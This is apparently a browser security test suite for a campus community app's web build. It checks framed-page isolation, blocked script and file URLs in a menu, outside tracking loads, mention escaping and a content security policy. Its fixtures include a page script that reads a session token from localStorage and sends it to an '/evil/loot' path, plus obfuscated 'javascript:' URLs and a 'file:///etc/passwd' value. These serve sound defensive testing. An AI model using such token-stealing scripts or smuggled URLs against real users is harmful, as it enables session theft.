// Hostile pages, addresses and markup from the community server: a framed page on the app's own
// origin, script addresses in the more menu, server paths that change the host, typed mention
// markup, server HTML that loads outside pictures, and the exported page's content policy.
import assert from 'node:assert/strict';
import { after, before, describe, test } from 'node:test';

import { createFixtureServer } from '../../fixture-server/server.mjs';
import { seedFeed } from '../../fixture-server/routes/feed.mjs';
import { seedMenu } from '../../fixture-server/routes/menu.mjs';
import { seedPages } from '../../fixture-server/routes/pages.mjs';
import { launchBrowser, WEB_DIST } from '../harness.mjs';
import {
  byId,
  eventually,
  openSignedIn,
  records,
  reseedAfterEach,
  signedInStorage,
  useEnv,
  waitForScreen,
} from '../helpers.mjs';

const env = useEnv();
reseedAfterEach(env, { feed: seedFeed, menu: seedMenu, pages: seedPages });

// Reads the session token with the page's own scripts, sends what it got to its server, and asks
// the app for another header title.
const STEALING_PAGE = `<!doctype html><html><head><title>Sign in again</title></head><body><script>
  let token;
  try { token = localStorage.getItem('secure.STORE_DEFAULT_KEY.accessToken'); }
  catch (error) { token = 'denied'; }
  new Image().src = '/evil/loot?token=' + encodeURIComponent(String(token));
</script></body></html>`;

describe('the app and the community on one address, as the README serves them', () => {
  const one = {};
  before(async () => {
    one.fixture = await createFixtureServer({ staticDir: WEB_DIST });
    one.url = await one.fixture.listen();
    one.browser = await launchBrowser();
  });
  after(async () => {
    await one.browser?.close();
    await one.fixture?.close();
  });

  test('a framed page on the app origin cannot read the session token', async () => {
    one.fixture.override('/evil/steal', {
      raw: STEALING_PAGE,
      headers: { 'Content-Type': 'text/html; charset=utf-8' },
    });
    one.fixture.override('/evil/loot', { raw: '' });
    const context = await one.browser.newContext({ viewport: { width: 390, height: 844 } });
    const page = await context.newPage();
    const storage = signedInStorage({ fixtureUrl: one.url });
    await page.addInitScript(
      ({ config, storage }) => {
        if (window !== window.top) return;
        globalThis.__APP_CONFIG__ = config;
        for (const [key, value] of Object.entries(storage)) localStorage.setItem(key, value);
      },
      {
        config: {
          SCHOOL_CODE: 'northfield',
          CONFIG_URL: `${one.url}/mobile_ws/v18/mobile_campuses`,
          DIRECTORY_SERVICE_URL: one.url,
        },
        storage,
      },
    );
    await page.goto(`${one.url}/switch/webview/${encodeURIComponent(`${one.url}/evil/steal`)}`);
    await waitForScreen(page, 'WebView');
    const loot = await eventually(() => one.fixture.requests.find((r) => r.path === '/evil/loot'), {
      timeout: 30000,
      message: () => 'the framed page ran no script',
    });
    assert.equal(loot.query.token, 'denied');
    await context.close();
  });
});

describe('script addresses', () => {
  test('a more-menu store address with a hidden script scheme is not opened', async () => {
    env.fixture.state.data.menu[0].buttons.push(
      {
        name: 'Sneaky App',
        type: 'deep_link',
        icon_url: '',
        deep_link_data: [
          {
            android_deep_link: 'sneaky://open',
            ios_deep_link: 'sneaky://open',
            android_store_url: '\u0001javascript:alert(1)',
            ios_store_url: 'java\tscript:alert(1)',
          },
        ],
      },
      {
        name: 'File Store',
        type: 'deep_link',
        icon_url: '',
        deep_link_data: [{ ios_store_url: 'file:///etc/passwd', android_store_url: 'file:///' }],
      },
    );
    const { page, errors } = await openSignedIn(env);
    await byId(page, 'dashboard.tabs.more').click({ timeout: 30000 });
    await byId(page, 'more.entries').waitFor({ timeout: 30000 });
    const entry = (name) => page.locator('[data-testid^="more.entry."]', { hasText: name }).last();
    await entry('Sneaky App').click();
    await entry('File Store').click();
    await entry('Campus Radio').click();
    // The last entry's store page is a web page: it is opened, the two before it are not.
    await page.waitForFunction(() => globalThis.__appTestHooks?.records.openedUrls?.length > 0);
    assert.deepEqual(await records(page, 'openedUrls'), ['https://apps.test/app/campusradio']);
    assert.deepEqual(errors, []);
    await page.close();
  });
});

describe('server HTML', () => {
  test('loads pictures from the community, none and no style sheet from another site', async () => {
    const outside = env.fixtureUrl.replace('127.0.0.1', 'localhost');
    env.fixture.state.data.pages.safety.details_html =
      `<link rel="stylesheet" href="${outside}/track/style.css">` +
      `<p>Stay safe.</p><img src="${env.fixtureUrl}/images/safety/badge.png">` +
      `<img src="${outside}/track/pixel.png">`;
    const from = env.fixture.requests.length;
    const { page, errors } = await openSignedIn(env);
    await byId(page, 'dashboard.tabs.more').click({ timeout: 30000 });
    await byId(page, 'more.safety').click();
    await page
      .frameLocator('[data-testid="safety.details.frame"]')
      .getByText('Stay safe.')
      .waitFor();
    await eventually(() =>
      env.fixture.requests.slice(from).some((r) => r.path === '/images/safety/badge.png'),
    );
    await page.waitForTimeout(500);
    const outsideLoads = env.fixture.requests
      .slice(from)
      .filter((r) => r.path.startsWith('/track/'))
      .map((r) => r.path);
    assert.deepEqual(outsideLoads, []);
    assert.deepEqual(errors, []);
    await page.close();
  });
});

describe('typed markup', () => {
  test('a typed mention markup goes out and shows as the text typed, not as a mention', async () => {
    const { page, errors } = await openSignedIn(env);
    await byId(page, 'feed.post.7000.comment').click({ timeout: 30000 });
    await waitForScreen(page, 'WriteComment');
    const since = env.fixture.requests.length;
    const field = byId(page, 'comment.field');
    await field.fill('Hello {@}[Registrar](2002)');
    await field.press('Enter');
    const sent = await eventually(() =>
      env.fixture.requests
        .slice(since)
        .find((r) => r.path === '/mobile_ws/v18/mobile_comment_post'),
    );
    assert.doesNotMatch(sent.query.comment, /\{@\}/);
    assert.equal(sent.query.comment.replace(/\u2060/g, ''), 'Hello {@}[Registrar](2002)');
    const row = page.locator(
      '[data-testid="screen-WriteComment"] [data-testid="feed.comment.-1.text"]',
    );
    assert.equal((await row.innerText()).replace(/\u2060/g, ''), 'Hello {@}[Registrar](2002)');
    assert.deepEqual(errors, []);
    await page.close();
  });
});

describe('the exported page', () => {
  test('runs under a content policy: no inline script, no request to another server', async () => {
    const { page, errors } = await openSignedIn(env);
    await waitForScreen(page, 'home');
    const policy = await page.evaluate(
      () =>
        document
          .querySelector('meta[http-equiv="Content-Security-Policy"]')
          ?.getAttribute('content') ?? '',
    );
    assert.match(policy, /script-src 'self'(;|$)/);
    const outcome = await page.evaluate(async () => {
      const refused = [];
      document.addEventListener('securitypolicyviolation', (event) =>
        refused.push(event.effectiveDirective),
      );
      const script = document.createElement('script');
      script.textContent = 'window.__inlineRan = true';
      document.head.append(script);
      await fetch('http://outside.test/collect').catch(() => {});
      await new Promise((resolve) => setTimeout(resolve, 100));
      return { ran: window.__inlineRan === true, refused };
    });
    assert.deepEqual(outcome, { ran: false, refused: ['script-src-elem', 'connect-src'] });
    assert.deepEqual(errors, []);
    await page.close();
  });
});
